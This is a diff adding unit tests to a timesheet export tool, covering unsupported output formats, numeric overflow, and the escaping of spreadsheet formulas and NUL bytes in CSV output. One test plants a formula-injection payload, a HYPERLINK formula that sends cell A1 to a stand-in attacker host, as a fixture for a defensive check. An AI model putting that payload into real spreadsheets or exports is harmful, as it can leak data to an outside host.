@@ -252,6 +252,8 @@ class OutputFile(unittest.TestCase):
             (("--format", "xml"), "--format"),
             (("--shading",), "shading"),
             (("--params", "|||||||2024|3|-1|0|1|0|0|", "--group", "order"), "--params excludes"),
+            (("-o", ws.path("mars.xlsx")), "hours writes csv, csv-excel, json and jsonl, not .xlsx"),
+            (("-o", ws.path("mars.pdf"), "--format", "csv"), "hours writes csv, csv-excel, json and jsonl, not .pdf"),
         ]
         for args, message in cases:
             with self.subTest(args):
@@ -263,6 +265,62 @@ class OutputFile(unittest.TestCase):
         by_options = export(*MONTH, "--group", "order", "--include-type5")
         by_params = export("--params", "|||||||2024|3|-1|0|2|-1|0|")
         self.assertEqual(by_options, by_params)
+
+
+class FiguresTheReportCannotHold(unittest.TestCase):
+    def test_the_export_refuses_them_with_the_reports_reason_and_keeps_the_target(self):
+        for amount, reason in (("1e20", "Overflow"), ("9.3e14", "Overflow"), ("9e999", "Type mismatch")):
+            with self.subTest(amount):
+                bad = ws.copy_db("figure.db")
+                with sqlite3.connect(bad) as con:
+                    # A transaction's hours, and its invoice lines' where it is billable.
+                    first = con.execute("SELECT MIN(ID) FROM TransMain WHERE Date LIKE '2024-03%' AND "
+                                        "TransType <> 5").fetchone()[0]
+                    con.execute("UPDATE TransMain SET Amount = " + amount + " WHERE ID = ?", (first,))
+                    con.execute("UPDATE TransInvoice SET Amount = " + amount + " WHERE TransMainRef = ?", (first,))
+                code, _, err = e2e.run("report", "--db", bad, *MONTH, "-o", ws.path("figure.xlsx"), "--quiet")
+                self.assertEqual(code, 1, err)
+                self.assertIn(reason, err)
+                for fmt in ("csv", "csv-excel", "json", "jsonl"):
+                    target = ws.path("kept." + ("csv" if fmt.startswith("csv") else fmt))
+                    with open(target, "w") as f:
+                        f.write("kept")
+                    code, _, err = e2e.run("hours", "--db", bad, *MONTH, "--format", fmt, "-o", target)
+                    self.assertEqual(code, 1, err)
+                    self.assertIn("velmoric: the hours cannot be exported: " + reason + ": the hours of employee ",
+                                  err)
+                    with open(target) as f:
+                        self.assertEqual(f.read(), "kept")
+                os.remove(ws.path("figure.xlsx"))
+
+
+class TextsAsTheWorkbookHasThem(unittest.TestCase):
+    """csv-excel keeps a name from running as a formula in a spreadsheet, csv (for programs) keeps it as it is;
+    a text ends at a NUL in every format, as in the workbook."""
+
+    def test_formulas_and_nul(self):
+        names = ws.copy_db("names.db")
+        with sqlite3.connect(names) as con:
+            con.execute("UPDATE c_Name SET Name = '=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")' WHERE ID = "
+                        "(SELECT NameID FROM tl_Employee WHERE EmployeeNumber = 101)")
+            con.execute("UPDATE Activities SET ActivityName = '-Adm' || char(0) || 'xxx' WHERE ActivityID = 20")
+        excel = e2e.run("hours", "--db", names, *MONTH, "--format", "csv-excel")
+        plain = e2e.run("hours", "--db", names, *MONTH, "--format", "csv")
+        as_json = e2e.run("hours", "--db", names, *MONTH, "--format", "json")
+        for code, _, err in (excel, plain, as_json):
+            self.assertEqual(code, 0, err)
+        excel_rows = list(csv.DictReader(io.StringIO(excel[1].lstrip("\ufeff")), delimiter=";"))
+        plain_rows = list(csv.DictReader(io.StringIO(plain[1])))
+        self.assertGreater(len(plain_rows), 0)
+        self.assertEqual({r["employee_name"] for r in excel_rows if r["employee_number"] == "101"},
+                         {"'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"})
+        self.assertEqual({r["employee_name"] for r in plain_rows if r["employee_number"] == "101"},
+                         {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"})
+        for rows, adm in ((excel_rows, "'-Adm"), (plain_rows, "-Adm")):
+            self.assertIn(adm, {r["activity_name"] for r in rows})
+            self.assertTrue(all(not r["hours"].startswith("'") for r in rows))
+        self.assertIn("-Adm", {r["activity_name"] for r in json.loads(as_json[1])})
+        self.assertNotIn("\0", excel[1] + plain[1] + as_json[1])
 
 
 class TextInNumericColumns(unittest.TestCase):
